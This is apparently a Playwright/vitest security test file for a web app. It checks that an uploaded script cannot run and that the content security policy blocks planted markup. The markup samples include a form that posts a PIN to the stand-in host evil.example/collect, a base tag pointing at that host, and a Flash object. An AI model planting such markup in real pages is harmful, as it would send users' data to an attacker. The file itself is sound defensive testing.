import type { Page } from 'playwright-core'
import { expect, test } from 'vitest'

import { setupJourney } from '../../support/harness'

/*
 * An uploaded script never runs in the app's origin, through either of two walls that each hold
 * alone: the stand-in serves such content as an opaque type (with nosniff, no script element
 * takes it), and the app's policy allows scripts only from the build's own directory.
 */

const journey = setupJourney('uploadedScript')
const SCRIPT = 'window.ran = (window.ran ?? 0) + 1'
let token = ''
let content = ''

/** Once for the file: a session and the uploaded script (the stand-in only exists per journey). */
let uploaded: Promise<void> | undefined
const upload = () => (uploaded ??= uploadScript())

async function uploadScript() {
  const { standIn } = journey()
  const answer = await fetch(`${standIn.url}/__dev/tokens`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ uid: 'u-ivanov' }),
  })
  token = ((await answer.json()) as { accessToken: string }).accessToken
  const form = new FormData()
  form.append('docFiles', new Blob([SCRIPT], { type: 'application/javascript' }), 'g.js')
  const upload = await fetch(
    `${standIn.url}/api/v2/workContents/7005/content/docs?workContentId=40&docType=SERVICE_REQUESTS_PHOTO`,
    { method: 'POST', body: form, headers: { cookie: `access_token=${token}` } },
  )
  expect(upload.status).toBe(200)
  const document = [...standIn.context.seed.backend.documents.values()].at(-1)
  expect(document?.fileName).toBe('g.js')
  content = `/api/v2/documents/${document?.id}/content`
}

/** Adds a script element for the uploaded document; how it ended and whether anything ran. */
async function addScript(page: Page) {
  return page.evaluate(
    (src) =>
      new Promise<{ outcome: string; ran: unknown }>((resolve) => {
        const script = document.createElement('script')
        const end = (outcome: string) =>
          resolve({ outcome, ran: (window as { ran?: unknown }).ran })
        script.onload = () => end('load')
        script.onerror = () => end('error')
        script.src = src
        document.head.appendChild(script)
      }),
    content,
  )
}

/** A page of the app's origin without any policy: only the content's type can stop a script. */
async function openPageWithoutPolicy(page: Page) {
  const url = `${journey().standIn.url}/no-policy`
  await page.route(url, (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>x</title>' }),
  )
  await page.goto(url)
}

/** The document's address answers with the script as JavaScript: only the policy can stop it. */
const servedAsJavaScript = (page: Page) =>
  page.route(`**${content}`, (route) =>
    route.fulfill({ contentType: 'application/javascript', body: SCRIPT }),
  )

const signedIn = async (page: Page) => {
  await upload()
  const { standIn } = journey()
  await page.context().addCookies([{ name: 'access_token', value: token, url: standIn.url }])
}

test('the content comes back to the page as an opaque download', async () => {
  const { page } = journey()
  await signedIn(page)
  await openPageWithoutPolicy(page)
  const served = await page.evaluate(async (src) => {
    const response = await fetch(src)
    return [response.status, response.headers.get('content-type')]
  }, content)
  expect(served).toEqual([200, 'application/octet-stream'])
})

test.each([
  ['the app itself, the content as served', false, false, 'error', undefined],
  ['a page without a policy, the content as served', true, false, 'error', undefined],
  ['the app itself, the content served as JavaScript', false, true, 'error', undefined],
  // The check of the test itself: with neither wall a script element runs it.
  ['a page without a policy, the content served as JavaScript', true, true, 'load', 1],
])('%s', async (_name, withoutPolicy, asJavaScript, outcome, ran) => {
  const { page, url } = journey()
  await signedIn(page)
  if (asJavaScript) await servedAsJavaScript(page)
  if (withoutPolicy) await openPageWithoutPolicy(page)
  else {
    await page.goto(url)
    await page.getByTestId('login.signIn').waitFor()
  }
  expect(await addScript(page)).toEqual({ outcome, ran })
})

/*
 * Markup planted in the app's page (by whatever slipped past the walls above) can neither send
 * what it gathered to another site with a form, nor move the page's base address, nor load a
 * plug-in.
 */
const FOREIGN_FORM =
  '<form method="post" action="http://evil.example/collect"><input name="pin" value="1234"></form>'

/** Adds `html`'s element to the page (submitting a form); the directive that refused it, if any. */
async function plant(page: Page, html: string) {
  return page
    .evaluate(
      (markup) =>
        new Promise<string | null>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) =>
            resolve(event.effectiveDirective),
          )
          setTimeout(() => resolve(null), 3000)
          const holder = document.createElement('div')
          holder.innerHTML = markup
          const element = holder.firstElementChild
          if (!element) throw new Error(`nothing to plant in ${markup}`)
          ;(element.tagName === 'BASE' ? document.head : document.body).append(element)
          if (element instanceof HTMLFormElement) element.submit()
        }),
      html,
    )
    .catch(() => 'left the page')
}

test.each([
  ['a form posting to another site', FOREIGN_FORM, 'form-action'],
  ['a base address on another site', '<base href="http://evil.example/">', 'base-uri'],
  [
    'a plug-in',
    '<object data="/plugin.swf" type="application/x-shockwave-flash"></object>',
    'object-src',
  ],
])('the app refuses %s', async (_name, html, directive) => {
  const { page, url } = journey()
  await page.goto(url)
  await page.getByTestId('login.signIn').waitFor()
  expect(await plant(page, html)).toBe(directive)
  expect(journey().foreignRequests).toEqual([])
})

// The check of the test itself: without a policy the planted form does post off the site.
test('a page without a policy lets the planted form post to another site', async () => {
  const { page } = journey()
  await openPageWithoutPolicy(page)
  const posted = page.waitForRequest('http://evil.example/collect')
  await plant(page, FOREIGN_FORM)
  expect((await posted).method()).toBe('POST')
})
